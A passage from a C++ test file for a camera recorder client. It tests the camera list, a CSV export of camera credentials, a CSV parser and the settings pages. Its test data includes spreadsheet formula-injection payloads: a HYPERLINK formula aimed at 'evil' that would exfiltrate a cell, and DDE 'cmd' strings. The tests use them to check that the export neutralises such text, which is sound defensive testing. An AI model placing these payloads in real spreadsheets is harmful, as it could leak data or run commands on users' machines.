    // This camera is in both the channel list and the search under one MAC and must end up as one
    // row. Its channel 2 is listed before the third entry's channel 0, so the expected order
    // cannot come from keeping the input order.
    VSDK_DigitalChannelEntry attached = entry(true, {192, 168, 1, 20}, 0, 0, 2, "00:AA:00:00:00:01");
    attached.userName = "Kamera-\xc3\xbc";
    config.channels = {attached, entry(true, {192, 168, 1, 60}, 2, 0, 3, "00:AA:00:00:00:06"),
                       entry(true, {192, 168, 1, 70}, 0, 0, 0, "00:AA:00:00:00:07")};
    TestDevices::setDigitalChannels(config);
    // The MAC ending in 04 has no probe and 03 is reported as type 1, which drops both from the
    // list. 05 answers with cloud protocol 1 and no date, the case without a firmware name.
    control({{"probes",
              {{hwid("00:AA:00:00:00:01"), probe(2, "A1", "2022-01-10")},
               {hwid("00:AA:00:00:00:02"), probe(2, "B1", "2022-01-09")},
               {hwid("00:AA:00:00:00:03"), probe(1, "C1", "2022-01-09")},
               {hwid("00:AA:00:00:00:05"), probe(2, "E1", "", 1)},
               {hwid("00:AA:00:00:00:06"), probe(2, "F1", "2022-01-09")},
               {hwid("00:AA:00:00:00:07"), probe(2, "G1", "2021-03-04")}}},
             {"firmware_by_code",
              {{"U.7.B.A1.C.M2.S.S3", latest("2022-01-10")},
               {"U.7.B.B1.C.M2.S.S3", latest("2022-01-10")},
               {"U.7.B.E1.C.M2.S.S3", latest(nullptr)}}}});
    Ui ui(fakeUi.emitted());
    refresh();
    ASSERT_EQ(list.rowCount(), 4);
    EXPECT_EQ(ui.waits.count(), 1);
    EXPECT_EQ(ui.closes.count(), 1);
    EXPECT_TRUE(ui.messages.isEmpty()) << ui.texts().join(", ").toStdString();
    // Attached by channel, then the found ones by address; c is no camera, d unknown to
    // the cloud, the camera of the failing channel entry is not reported by the search.
    QStringList order;
    for (const auto &it : list.items())
        order << it.ipAdress;
    // Addresses are ordered as numbers: .9 comes before .50, while sorting by text would turn them
    // round.
    EXPECT_EQ(order, (QStringList{"192.168.1.70", "192.168.1.20", "192.168.1.9", "192.168.1.50"}));
    EXPECT_EQ(count("/access/probeDevice"), 6u) << "every MAC once; not the failing entry's";

    using R = DigitalChannelConnectList::Roles;
    auto cell = [&](int row, int role) { return list.data(list.index(row, 0), role); };
    EXPECT_EQ(cell(1, R::DeviceTypeRole).toInt(), int(DigitalChannelConnectItem::CameraOnDvr));
    // Stored channel 2, shown counted from one.
    EXPECT_EQ(cell(1, R::ChannelRole).toInt(), 3);
    EXPECT_TRUE(list.hasCredentials(1));
    EXPECT_EQ(list.getLogin(1), QString::fromUtf8("Kamera-\xc3\xbc"));
    EXPECT_EQ(list.getPassword(1), "Cam-pw-42");
    EXPECT_EQ(list.getUDID(1), 7);
    // The port comes from the UDID the cloud reported, not from the 34567 held in the channel
    // entry.
    EXPECT_EQ(list.getPort(1), VSDK_getDefaultPortByUDID(7));
    EXPECT_EQ(list.getMacAdress(1), "00:AA:00:00:00:01");
    EXPECT_EQ(cell(1, R::FirmwareRole).toString(), "U.7.B.A1.C.M2.S.S3.D.20220110");
    EXPECT_TRUE(list.isFirmwareActual(1)) << "same date as the newest";
    EXPECT_EQ(cell(2, R::DeviceTypeRole).toInt(), int(DigitalChannelConnectItem::CameraInLan));
    // A camera found in the LAN has no channel, and the cell is an empty string rather than 0 or
    // an invalid value.
    EXPECT_EQ(cell(2, R::ChannelRole), QVariant(QString()));
    EXPECT_FALSE(list.hasCredentials(2));
    EXPECT_FALSE(list.isFirmwareActual(2)) << "a day older";
    EXPECT_EQ(cell(3, R::FirmwareRole).toString(), "") << "cloud protocol 1";
    // With no date to compare against, the camera is not marked as out of date.
    EXPECT_TRUE(list.isFirmwareActual(3)) << "no date of the newest firmware";
    EXPECT_EQ(cell(2, R::ProtocolRole).toString(), "Native");
    EXPECT_EQ(cell(4, R::Index1Role), QVariant(QString()));
    EXPECT_EQ(list.getIpAdress(4), "");
    EXPECT_FALSE(list.hasCredentials(-1));

    QTemporaryDir dir;
    const QString path = dir.filePath("cameras.csv");
    ASSERT_TRUE(list.exportCSV(path));
    QFile f(path);
    ASSERT_TRUE(f.open(QIODevice::ReadOnly));
    const QByteArray bytes = f.readAll();
    // Lines are joined by breaks, not ended by them, and there is no byte order mark in front, so
    // the first field starts at the first byte.
    EXPECT_FALSE(bytes.endsWith('\n'));
    EXPECT_FALSE(bytes.startsWith("\xef\xbb\xbf"));
    const json rows = readCsv(path);
    const std::string factory = Utils::factoryUserName().toStdString();
    // Columns are address, MAC, user, password, channel and firmware. A camera without credentials
    // is written with the factory user name and an empty password, and a missing channel or
    // firmware leaves its field empty.
    EXPECT_EQ(rows, json::parse(R"([
        ["192.168.1.70", "00:AA:00:00:00:07", "cam", "Cam-pw-42", "1", "U.7.B.G1.C.M2.S.S3.D.20210304"],
        ["192.168.1.20", "00:AA:00:00:00:01", "Kamera-\u00fc", "Cam-pw-42", "3", "U.7.B.A1.C.M2.S.S3.D.20220110"],
        ["192.168.1.9", "00:AA:00:00:00:02", ")" +
                                factory + R"(", "", "", "U.7.B.B1.C.M2.S.S3.D.20220109"],
        ["192.168.1.50", "00:AA:00:00:00:05", ")" +
                                factory + R"(", "", "", ""]])"));
    // The target directory does not exist: the export reports false and does not create it.
    EXPECT_FALSE(list.exportCSV(dir.filePath("missing/cameras.csv")));
}

TEST_F(CameraListTest, FailingRecorderCallsGiveAnEmptyListAnEmptyFileAndTheReadError) {
    TestDevices::backendOf(id)->script("digitChannelConfig_SearchDevice", {false, failure(3)});
    TestDevices::backendOf(id)->script("getDigitalChannelSettings", {false, failure(3)});
    Ui ui(fakeUi.emitted());
    refresh();
    EXPECT_EQ(list.rowCount(), 0);
    // Both recorder calls fail, yet the user sees one message and one close, not one for each
    // call.
    EXPECT_EQ(ui.texts(), QStringList{qtTrId("devices.settings.config.read_config_error")});
    EXPECT_EQ(ui.closes.count(), 1);
    EXPECT_EQ(count("/access/probeDevice"), 0u);
    QTemporaryDir dir;
    // An empty list is no failure: the file is made and has no bytes, not even a header line.
    ASSERT_TRUE(list.exportCSV(dir.filePath("empty.csv")));
    EXPECT_EQ(QFileInfo(dir.filePath("empty.csv")).size(), 0);
}

// A recorder's camera credentials are outside text: the export is private (also over a
// file others could read), quoted, its formulas inert, and reads back as the list holds it.
TEST_F(CameraListTest, ExportOfHostileCredentialsIsPrivateQuotedInertAndReadsBack) {
    // Between them the texts start with =, +, - and @, and contain quotes, semicolons and a line
    // break, so both the guard and the quoting are needed.
    const char *names[] = {"=HYPERLINK(\"http://evil/?\"&D1;\"open\")", "+cmd|' /C calc'!A0", "a;b\nc"};
    const char *passwords[] = {"-1+1", "@SUM(1)", "pw \"quoted\";'x"};
    VSDK_DigitalChannelDecorderConfig config;
    json probes = json::object();
    for (int i = 0; i < 3; ++i) {
        const std::string mac = "00:AA:00:00:00:1" + std::to_string(i);
        VSDK_DigitalChannelEntry e = entry(true, {192, 168, 1, uint8_t(21 + i)}, 0, 0, i, mac);
        e.userName = names[i];
        e.password = passwords[i];
        config.channels.push_back(e);
        probes[hwid(mac.c_str())] = probe(2, "A1", "2022-01-10");
    }
    // Nothing is found in the LAN, so the three rows come from the channel entries alone and have
    // credentials.
    TestDevices::setDigitalSearch({});
    TestDevices::setDigitalChannels(config);
    control({{"probes", probes}, {"firmware_by_code", {{"U.7.B.A1.C.M2.S.S3", latest("2022-01-10")}}}});
    Ui ui(fakeUi.emitted());
    refresh();
    ASSERT_EQ(list.rowCount(), 3);

    QTemporaryDir dir;
    const QString path = dir.filePath("cameras.csv");
    QFile old(path);
    ASSERT_TRUE(old.open(QIODevice::WriteOnly));
    // Longer than the new export on purpose: if the file were overwritten without being cut, the
    // rest of this text would spoil the rows read below.
    old.write("an older export, longer than the new one will be ............................");
    old.close();
    // Makes the old file readable by group and others. Writing into it in place would keep that
    // mode, so the export has to bring the file to owner-only access itself.
    ASSERT_TRUE(
        old.setPermissions(QFile::ReadOwner | QFile::WriteOwner | QFile::ReadGroup | QFile::ReadOther));
    ::umask(022); // what a file made without care gets: readable by all
    ASSERT_TRUE(list.exportCSV(path));
    // A new file too, not only one that replaces an older export.
    const QString fresh = dir.filePath("new.csv");
    ASSERT_TRUE(list.exportCSV(fresh));
    for (const QString &written : {path, fresh}) {
        struct stat st {};
        ASSERT_EQ(::stat(QFile::encodeName(written).constData(), &st), 0);
        // The mask 07777 takes in the special bits as well, so the mode must be read and write for
        // the owner and nothing more.
        EXPECT_EQ(st.st_mode & 07777, 0600u) << written.toStdString();
    }
    QFile f(path);
    ASSERT_TRUE(f.open(QIODevice::ReadOnly));
    const QByteArray bytes = f.readAll();

    // As a spreadsheet's reader sees it: six fields a row, each formula behind its guard.
    const json python = readCsv(path);
    ASSERT_TRUE(python.is_array() && python.size() == 3u) << python.dump();
    std::vector<QStringList> rows;
    QString error;
    ASSERT_TRUE(Csv::parse(bytes, rows, &error)) << error.toStdString();
    ASSERT_EQ(rows.size(), 3u);
    for (int i = 0; i < 3; ++i) {
        ASSERT_EQ(python[i].size(), 6u) << python.dump();
        for (const json &cell : python[i]) {
            const std::string text = cell.get<std::string>();
            // The empty text is tested first because strchr also finds the terminating zero:
            // without that test an empty field would count as a formula.
            EXPECT_TRUE(text.empty() || !strchr("=+-@\t\r", text[0])) << text;
        }
        // The rows follow the list: the export's own reader gives back what it holds.
        EXPECT_EQ(rows[i].size(), 6);
        // Csv::parse takes the guard off again, so the field equals the list's text and not what
        // the spreadsheet reader saw above.
        EXPECT_EQ(rows[i].value(2), list.getLogin(i)) << i;
        EXPECT_EQ(rows[i].value(3), list.getPassword(i)) << i;
        EXPECT_EQ(rows[i].value(0), list.items()[size_t(i)].ipAdress);
    }
    QStringList logins;
    for (int i = 0; i < 3; ++i)
        logins << list.getLogin(i);
    // Sorted, because this check is about the texts and not the row order. It shows that the list
    // holds the recorder's names unaltered, which the comparison with the file alone would not.
    logins.sort();
    QStringList expected{names[0], names[1], QString::fromUtf8(names[2])};
    expected.sort();
    EXPECT_EQ(logins, expected);
}

// Texts a recorder may hold in a camera's user name or password, as the export writes
// them; guarded: a leading ' keeps a spreadsheet from running the text.
struct CsvCase {
    // The written form is the guard followed by the quoting, while the flag says whether a reader
    // that knows nothing of the guard sees a leading '.
    const char *text, *written;
    bool guarded;
};
// A guard goes before a leading =, +, -, @, tab, carriage return or '. Quotes go round a text with
// a semicolon, a quote or a line break, so "\r=1" gets both and "\t=1" the guard alone. A leading
// ' is guarded as well: 'plain becomes ''plain, and the reader can take off one ' without having
// to guess whose it was.
const CsvCase kCsvCases[] = {
    {"plain", "plain", false},
    {"", "", false},
    {"=HYPERLINK(\"http://x/?\"&A1;\"go\")", "\"'=HYPERLINK(\"\"http://x/?\"\"&A1;\"\"go\"\")\"", true},
    {"=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0", true},
    {"+1+2", "'+1+2", true},
    {"-2+3", "'-2+3", true},
    {"@SUM(A1)", "'@SUM(A1)", true},
    {"\t=1", "'\t=1", true},
    {"\r=1", "\"'\r=1\"", true},
    {"'=1", "''=1", true},
    {"'", "''", true},
    {"'plain", "''plain", true},
    {"it's", "it's", false},
    {"a=b", "a=b", false},
    {"a;b", "\"a;b\"", false},
    {"say \"hi\"", "\"say \"\"hi\"\"\"", false},
    {"two\nlines", "\"two\nlines\"", false},
    {"crlf\r\n", "\"crlf\r\n\"", false},
    {"K\xc3\xa4mera-\xe2\x82\xac", "K\xc3\xa4mera-\xe2\x82\xac", false},
};

// Each field as RFC 4180 quotes it (Python's csv module reads what was written), formula
// texts guarded, and our reader gives back every text unchanged.
TEST(CsvFields, QuotedFormulasGuardedAndReadBackUnchanged) {
    // Each text stands in a row of its own with a plain neighbour, and all of them together in one
    // further row, so a field that swallowed its separator would shift the rest.
    std::vector<QStringList> table;
    QStringList all;
    for (const CsvCase &c : kCsvCases) {
        const QString text = QString::fromUtf8(c.text);
        EXPECT_EQ(Csv::field(text), QString::fromUtf8(c.written)) << c.text;
        table.push_back({text, QStringLiteral("x")});
        all << text;
    }
    table.push_back(all);
    // This row needs its quotes in the file: a last line with nothing on it would not be a row, as
    // the parser's empty input, with 0 rows, shows in the next test.
    table.push_back({QString()}); // a line of one empty field, last
    QStringList lines;
    for (const QStringList &row : table)
        lines << Csv::line(row);
    QTemporaryDir dir;
    const QString path = dir.filePath("table.csv");
    QFile f(path);
    ASSERT_TRUE(f.open(QIODevice::WriteOnly));
    f.write(lines.join('\n').toUtf8());
    f.close();

    const json python = readCsv(path);
    ASSERT_TRUE(python.is_array() && python.size() == table.size()) << python.dump();
    for (size_t i = 0; i < std::size(kCsvCases); ++i) {
        // Python removes the quoting but knows nothing of the guard, so it sees ' in front of the
        // guarded texts.
        const std::string shown = std::string(kCsvCases[i].guarded ? "'" : "") + kCsvCases[i].text;
        EXPECT_EQ(python[i], json::array({shown, "x"})) << kCsvCases[i].text;
        EXPECT_EQ(python[std::size(kCsvCases)][i], shown);
    }
    std::vector<QStringList> read;
    QString error;
    ASSERT_TRUE(Csv::parse(lines.join('\n').toUtf8(), read, &error)) << error.toStdString();
    EXPECT_EQ(read, table);
    // A line break after the last line and CR LF line ends read the same.
    ASSERT_TRUE(Csv::parse((lines.join("\r\n") + "\r\n").toUtf8(), read, &error)) << error.toStdString();
    // The vector still held the first result when it was passed in again, so equality also shows
    // that parse starts afresh and does not append.
    EXPECT_EQ(read, table);
}

TEST(CsvFields, MalformedOrOversizedTablesAreRefused) {
    // Limits small enough to be reached by short texts: two rows, three fields a row and eight
    // bytes a field.
    Csv::Limits small;
    small.maxRows = 2;
    small.maxFields = 3;
    small.maxFieldBytes = 8;
    // The field limit counts the bytes after unquoting: "1234""567" is 4 + 1 + 3 = 8 and passes,
    // while "12345678""" is 9 and fails. The rows column shows what is left after a refusal: with
    // a third row over the limit, the two read before it stay in the output.
    const struct {
        QByteArray text;
        bool ok;
        size_t rows;
    } cases[] = {
        {"", true, 0},
        {"\"\"", true, 1},
        {"a;b;c\nd", true, 2},
        {"12345678;\"1234\"\"567\"", true, 1},
        {"\"open", false, 0},
        {"\"a\"b", false, 0},
        {"a\"b", false, 0},
        {"a\rb", false, 0},
        {"a\nb\nc", false, 2},                // rows
        {"a;b;c;d", false, 0},                // fields
        {"123456789", false, 0},              // field bytes, unquoted
        {"\"12345678\"\"\"", false, 0},       // and quoted
        {QByteArray(1 << 20, '"'), false, 0}, // a quote run costs no more than its bound
    };
    for (const auto &c : cases) {
        std::vector<QStringList> rows;
        QString error;
        EXPECT_EQ(Csv::parse(c.text, rows, &error, small), c.ok) << c.text.left(40).toStdString();
        EXPECT_EQ(rows.size(), c.rows) << c.text.left(40).toStdString();
        // The error text is filled exactly when the table is refused, so callers may go by either.
        EXPECT_EQ(error.isEmpty(), c.ok) << error.toStdString();
    }
}

TEST(FirmwareDates, NotOlderThanTheNewestCountsAsActual) {
    // A device newer than the newest known firmware is up to date, and so is one with no newest
    // date to compare with. A missing or impossible device date, such as month 13, counts as not
    // up to date once a newest date is known.
    const struct {
        const char *device, *latest;
        bool actual;
    } cases[] = {{"2022-01-10", "2022-01-10", true}, {"2022-01-09", "2022-01-10", false},
                 {"2023-01-01", "2022-01-10", true}, {"2022-01-10", "", true},
                 {"", "2022-01-10", false},          {"2022-13-01", "2022-01-10", false}};
    for (const auto &c : cases)
        EXPECT_EQ(DigitalChannelConnectList::firmwareIsActual(c.device, c.latest), c.actual)
            << c.device << " / " << c.latest;
}

// --- the pages -------------------------------------------------------------------------

// Stands in for the device controller's invokable.
class ConnectRecorder : public QObject {
    Q_OBJECT
public:
    // The page calls this by name through the deviceController context property, so name, argument
    // order and types have to match what the QML passes. All arguments are kept as text, in call
    // order, for simple comparison.
    Q_INVOKABLE void connectExtDevice(QString dvrMac, QString mac, QString ip, int port, int udid,
                                      QString name, QString pass) {
        calls << QStringList{dvrMac, mac, ip, QString::number(port), QString::number(udid), name, pass};
    }
    QList<QStringList> calls;
};

// The three pages in the settings column as the client opens them, over the real
// controller and its models; "Auto IP" inside a namespace pair of the test's own, which
// the pool's threads are made in for that search.
TEST_F(CameraListTest, PagesListEditAddDeleteAutoIpAndConnect) {
    // Atomic, because the search that draws from it runs on a pool thread while the test waits on
    // this one.
    std::atomic<int> draw{0};
    DigitSearchDeviceList::setRandomSource(
        [&draw] { return draw++ == 0 ? 0u : 5u; }); // .2 answers, .7 is free
    const QString shots =
        QStringLiteral(VELMORAN_TEST_ARTEFACTS) + QStringLiteral("/settings-ipchannel-pages");
    QDir().mkpath(shots); // not emptied: copies of this test running at once share it

    VSDK_DigitalChannelDecorderConfig config;
    config.channelOffset = 4;
    // Channels 4, 5 and 6 appear as rows 5, 6 and 7, and the item names below use those shown
    // numbers. Row 6 is the free one.
    config.channels = {entry(true, {192, 168, 1, 20}, 0, 0, 4, "00:AA:00:00:00:01"),
                       entry(false, {0, 0, 0, 0}, 1, 0, 5), entry(true, {10, 1, 2, 3}, 2, 1, 6)};
    TestDevices::setDigitalChannels(config);
    // cam-b has the MAC of the camera on channel 5, so the camera page shows it once, as attached;
    // cam-a is the one left to be found.
    TestDevices::setDigitalSearch({found("cam-a", {192, 168, 1, 64}, "00:AA:00:00:00:09", 2, 1),
                                   found("cam-b", {192, 168, 1, 20}, "00:AA:00:00:00:01", 2, 0)});
    control({{"probes",
              {{hwid("00:AA:00:00:00:01"), probe(2, "A1", "2022-01-10")},
               {hwid("00:AA:00:00:00:09"), probe(2, "B1", "2022-01-09")}}},
             {"firmware_by_code",
              {{"U.7.B.A1.C.M2.S.S3", latest("2022-01-10")}, {"U.7.B.B1.C.M2.S.S3", latest("2022-01-10")}}}});

    // The English texts, as a user reads them on the screenshots.
    QTranslator english;
    ASSERT_TRUE(english.load(Languages::languageFilePath("en")));
    QCoreApplication::installTranslator(&english);
    // Takes the translator out on each way out of the test, a failed ASSERT included. It is
    // declared after the translator and so is destroyed before it.
    struct Uninstall {
        QTranslator *t;
        ~Uninstall() { QCoreApplication::removeTranslator(t); }
    } uninstall{&english};

    SettingsController controller(fakeUi);
    SettingsController::Hooks h;
    h.rootType = [] { return 1; };
    controller.setHooks(h);
    DeviceTree::Device recorder;
    // This address comes back as the first argument of connectExtDevice when an attached camera is
    // connected.
    recorder.setAddress(QStringLiteral("00:11:22:33:44:55"));
    recorder.setDeviceType(DeviceTree::DeviceType::Enum(1));
    controller.setDevice(recorder);
    controller.initDeviceSettings(id);
    ConnectRecorder devices;

    // Has to come before the first window is made, since the backend cannot be changed afterwards.
    // The software renderer needs no graphics hardware.
    QQuickWindow::setSceneGraphBackend(QSGRendererInterface::Software);
    QQmlEngine engine;
    // The context properties and types are in place before the component is created, because the
    // page's bindings read them while it loads.
    engine.rootContext()->setContextProperty(QStringLiteral("settingsController"), &controller);
    engine.rootContext()->setContextProperty(QStringLiteral("deviceController"), &devices);
    controller.registerQmlTypes(engine.rootContext());
    QQmlComponent wrapper(&engine);
    wrapper.setData(
        "import QtQuick 2.15\nimport QtQuick.Window 2.15\n"
        "Window { width: 1280; height: 640; visible: true; color: '#eceff1'\n"
        "  property alias page: loader.item\n"
        "  Rectangle { anchors.fill: parent; color: '#eceff1' }\n"
        "  Loader { id: loader; anchors.fill: parent; source: 'qrc:/qml/Settings/SettingsPage.qml' } }",
        QUrl(QStringLiteral("qrc:/ipchannels_test/wrapper.qml")));
    std::unique_ptr<QObject> window(wrapper.create());
    ASSERT_TRUE(window) << wrapper.errorString().toStdString();
    QObject *settingsPage = window->property("page").value<QObject *>();
    ASSERT_NE(settingsPage, nullptr);
    auto *quick = qobject_cast<QQuickWindow *>(window.get());
    ASSERT_NE(quick, nullptr);
    // Delegates and popups have item parents only: walk the item tree.
    std::function<QObject *(QQuickItem *, const QString &)> find = [&](QQuickItem *item,
                                                                       const QString &name) -> QObject * {
        if (item->objectName() == name)
            return item;
        // Depth first, giving the first match. Names that occur once per row therefore carry the
        // channel or address, as in ipChannelRow:7.
        for (QQuickItem *c : item->childItems())
            if (QObject *o = find(c, name))
                return o;
        return nullptr;
    };
    // A page the loader let go of stays a child of it until its deferred delete: its items
    // have left the window and do not count, or a late page switch would pass for done.
    auto child = [&](const QString &name) -> QObject * {
        if (QObject *o = find(quick->contentItem(), name))
            return o;
        for (QObject *o : window->findChildren<QObject *>(name)) {
            auto *item = qobject_cast<QQuickItem *>(o);
            if (!item || item->window() == quick)
                return o;
        }
        return nullptr;
    };
    auto text = [&](const QString &name) {
        QObject *o = child(name);
        return o ? o->property("text").toString() : QStringLiteral("<none>");
    };
    // Emits the signal directly and sends no mouse event, so it works wherever the item lies in
    // the window. A missing item is recorded as a failure and the test goes on.
    auto click = [&](const QString &name) {
        QObject *o = child(name);
        EXPECT_NE(o, nullptr) << name.toStdString();
        if (o)
            QMetaObject::invokeMethod(o, "clicked");
    };
    // Sets the text as a whole, without key presses. The ASSERT leaves this lambda and not the
    // test.
    auto type = [&](const QString &name, const QString &value) {
        QObject *o = child(name);
        ASSERT_NE(o, nullptr) << name.toStdString();
        o->setProperty("text", value);
    };
    auto shot = [&](const char *name) {
        // Once what opened has settled in the window.
        qtwaits::settledPicture(quick);
        QImage image = quick->grabWindow();
        // The window may give no picture when it is not exposed. Grabbing the content item works
        // through a request that is answered later, so its image has to be waited for.
        if (image.isNull()) {
            QSharedPointer<QQuickItemGrabResult> grab = quick->contentItem()->grabToImage();
            if (grab) {
                settle([&] { return !grab->image().isNull(); }, 3000);
                image = grab->image();
            }
        }
        EXPECT_FALSE(image.isNull()) << name << " exposed " << quick->isExposed();
        EXPECT_TRUE(image.save(shots + QLatin1Char('/') + QLatin1String(name)))
            << shots.toStdString() << name;
    };

    // The table: channel numbers after the recorder's four analog ones.
    QMetaObject::invokeMethod(settingsPage, "openPage", Q_ARG(QVariant, 16));
    // Row 7 is the last of the three entries, so the table is filled once it is there.
    ASSERT_TRUE(settle([&] { return child("ipChannelRow:7") != nullptr; }));
    EXPECT_EQ(text("ipChannelAddress:5"), "192.168.1.20");
    EXPECT_EQ(text("ipChannelStatus:7"),
              qtTrId("devices.settings.video_settings.digital_channels.status.error"));
    EXPECT_EQ(text("ipChannelAddress:6"), "");
    shot("ipchannels-table.png");

    // Edit channel 7: an address above 255 is refused, a good one is written.
    click("ipChannelRow:7");
    click("ipChannelsEdit");
    ASSERT_TRUE(settle([&] { return child("pageEditDigitChannel") != nullptr; }));
    EXPECT_EQ(text("ipChannelAddress"), "10.1.2.3");
    EXPECT_EQ(child("ipChannelProtocol")->property("currentIndex").toInt(), 1);
    // Channel 6 after an offset of 4 is the third IP channel: 6 - 4 + 1 = 3.
    EXPECT_EQ(child("ipChannelNumber")->property("value").toInt(), 3);
    type("ipChannelAddress", "10.1.2.300");
    click("ipChannelApply");
    EXPECT_EQ(text("ipChannelError"),
              qtTrId("devices.settings.video_settings.digital_channels.wrong_address"));
    // The refused address stops the save before anything reaches the recorder, so the error text
    // is the only effect.
    EXPECT_TRUE(TestDevices::writtenDigitalChannels().empty());
    type("ipChannelAddress", "10.1.2.33");
    type("ipChannelPort", "8899");
    click("ipChannelApply");
    // Both conditions are needed: the page must be back in the window and its rows filled from the
    // re-read.
    ASSERT_TRUE(settle([&] { return child("pageDigitalChannel") != nullptr && child("ipChannelRow:7"); }))
        << "back at the table after the re-read";
    auto written = TestDevices::writtenDigitalChannels();
    ASSERT_EQ(written.size(), 1u);
    EXPECT_EQ(DigitlChannelList::dotted(written[0].channels[2].ipAddress), "10.1.2.33");
    EXPECT_EQ(written[0].channels[2].port, 8899);

    // Fill the free channel 6 from the recorder's search, with Auto IP's address.
    click("ipChannelRow:6");
    click("ipChannelsEdit");
    ASSERT_TRUE(settle([&] { return child("pageEditDigitChannel") != nullptr; }));
    EXPECT_EQ(text("ipChannelAddress"), "");
    EXPECT_EQ(text("ipChannelPort"), "34567");
    // The entry itself holds the user "cam", but a disabled one opens in the editor with the
    // factory name.
    EXPECT_EQ(text("ipChannelUser"), Utils::factoryUserName());
    click("ipCameraSearch");
    ASSERT_TRUE(settle([&] { return child("ipCameraFound:192.168.1.64") != nullptr; }));
    click("ipCameraFound:192.168.1.64");
    EXPECT_EQ(text("ipChannelAddress"), "192.168.1.64");
    EXPECT_EQ(text("ipChannelName"), "cam-a");
    EXPECT_EQ(child("ipChannelProtocol")->property("currentIndex").toInt(), 1);
    click("ipChannelNetwork");
    // The dialog starts from the address in the editor, which the click on the found camera has
    // just filled in.
    ASSERT_TRUE(settle([&] { return text("ipDialogAddress") == "192.168.1.64"; }));
    EXPECT_EQ(text("ipDialogGateway"), "192.168.1.1");
    {
        // Only the search's pool thread in the namespace: the fake cloud listens outside.
        NetnsPair ns("10.237.1.37/24", {"10.237.1.1/24", "10.237.1.2/24"}, "10.237.1.1");
        NAMESPACES_OR_SKIP(ns);
        // A thread starts in the network namespace of the thread that creates it. waitForDone lets
        // the pool's old threads end, so the thread for the next search is created from here,
        // inside the pair.
        QThreadPool::globalInstance()->waitForDone(); // its next threads start in here
        click("ipDialogAutoIp");
        // Draw 0 is .2, which answers; draw 5 is .7, which does not and is proposed.
        EXPECT_TRUE(settle([&] { return text("ipDialogAddress") == "10.237.1.7"; }, 15000))
            << text("ipDialogAddress").toStdString();
        // Must stand inside the block, while the namespaces still exist: the threads made in here
        // have to end, or a later cloud request could run on one and not reach the fake cloud.
        QThreadPool::globalInstance()->waitForDone(); // and the ones after it outside again
    }
    EXPECT_EQ(text("ipDialogMask"), "255.255.255.0");
    EXPECT_EQ(text("ipDialogGateway"), "10.237.1.1");
    shot("ipchannels-auto-ip.png");
    // Saving puts the address into the editor. The recorder receives it with the click on apply
    // that follows.
    click("ipDialogSave");
    EXPECT_EQ(text("ipChannelAddress"), "10.237.1.7");
    click("ipChannelApply");
    ASSERT_TRUE(settle(
        [&] { return TestDevices::writtenDigitalChannels().size() == 2 && child("pageDigitalChannel"); }));
    // Fetched anew before the reference below is taken, since the earlier copy holds the first
    // write alone.
    written = TestDevices::writtenDigitalChannels();
    const VSDK_DigitalChannelEntry &added = written[1].channels[1];
    EXPECT_EQ(added.enable, 1);
    EXPECT_EQ(DigitlChannelList::dotted(added.ipAddress), "10.237.1.7");
    EXPECT_EQ(added.userName, Utils::factoryUserName().toStdString());
    EXPECT_EQ(added.password, Utils::factoryPassword().toStdString());
    // The protocol was taken over from the found camera cam-a, which reports 1.
    EXPECT_EQ(added.protocol, 1);

    // Delete channel 5.
    ASSERT_TRUE(settle([&] { return child("ipChannelRow:5") != nullptr; }));
    click("ipChannelRow:5");
    click("ipChannelsEdit");
    ASSERT_TRUE(settle([&] { return child("pageEditDigitChannel") != nullptr; }));
    click("ipChannelDelete");
    ASSERT_TRUE(settle([&] { return TestDevices::writtenDigitalChannels().size() == 3; }));
    // The third write holds the deleted entry as disabled in its old place, index 0.
    EXPECT_EQ(TestDevices::writtenDigitalChannels()[2].channels[0].enable, 0);
    ASSERT_TRUE(settle([&] { return child("pageDigitalChannel") != nullptr; }));

    // The recorder's cameras: the attached one with its credentials, the found one asks.
    QMetaObject::invokeMethod(settingsPage, "openPage", Q_ARG(QVariant, 22));
    ASSERT_TRUE(settle([&] { return child("ipCameraRow:192.168.1.64") != nullptr; }));
    EXPECT_EQ(text("ipCameraChannel:192.168.1.20"), qtTrId("devices.settings.channel") + " 5");
    // Firmware of the same date as the newest gets the check mark, and the other camera's, a day
    // older, the warning sign.
    EXPECT_EQ(text("ipCameraMark:192.168.1.20"), QString::fromUtf8("\u2714"));
    EXPECT_EQ(text("ipCameraMark:192.168.1.64"), QString::fromUtf8("\u26a0"));
    EXPECT_EQ(text("ipCameraFirmware:192.168.1.20"), "U.7.B.A1.C.M2.S.S3.D.20220110");
    shot("ipchannels-cameras.png");
    click("ipCameraConnect:192.168.1.20");
    // The attached camera has credentials, so the call is made within the click and needs no wait
    // or dialog.
    ASSERT_EQ(devices.calls.size(), 1);
    EXPECT_EQ(devices.calls[0],
              (QStringList{"00:11:22:33:44:55", "00:AA:00:00:00:01", "192.168.1.20",
                           QString::number(VSDK_getDefaultPortByUDID(7)), "7", "cam", "Cam-pw-42"}));
    click("ipCameraConnect:192.168.1.64");
    // The found camera has no known credentials: the dialog opens with the factory user name and
    // nothing is connected until it is accepted.
    ASSERT_TRUE(settle([&] { return text("ipCameraUser") == Utils::factoryUserName(); }));
    QObject *credentials = child("ipCameraCredentials");
    ASSERT_NE(credentials, nullptr);
    type("ipCameraUser", "installer");
    QMetaObject::invokeMethod(credentials, "accept");
    ASSERT_EQ(devices.calls.size(), 2);
    EXPECT_EQ(devices.calls[1].mid(1, 2), (QStringList{"00:AA:00:00:00:09", "192.168.1.64"}));
    // From position 5 on come name and password. The typed user name is taken and the password,
    // left untouched, is the factory one.
    EXPECT_EQ(devices.calls[1].mid(5), (QStringList{"installer", Utils::factoryPassword()}));

    QObject *camerasPage = child("pageDigitalChannelConnection");
    ASSERT_NE(camerasPage, nullptr);
    QTemporaryDir dir;
    QMetaObject::invokeMethod(camerasPage, "exportTo", Q_ARG(QVariant, dir.filePath("cams.csv")));
    EXPECT_EQ(text("ipCamerasError"), "");
    EXPECT_EQ(readCsv(dir.filePath("cams.csv")).size(), 2u);
    // A directory that does not exist makes the export fail, and the page shows the write error in
    // its own text item.
    QMetaObject::invokeMethod(camerasPage, "exportTo", Q_ARG(QVariant, dir.filePath("no/such/dir.csv")));
    EXPECT_EQ(text("ipCamerasError"), qtTrId("devices.settings.config.write_config_error"));
    // The fixture's TearDown waits for its own list and not for this controller, whose jobs must
    // end before the objects of this test are destroyed.
    controller.waitForJobs();
}

} // namespace

#include "ip_channels_test.moc"
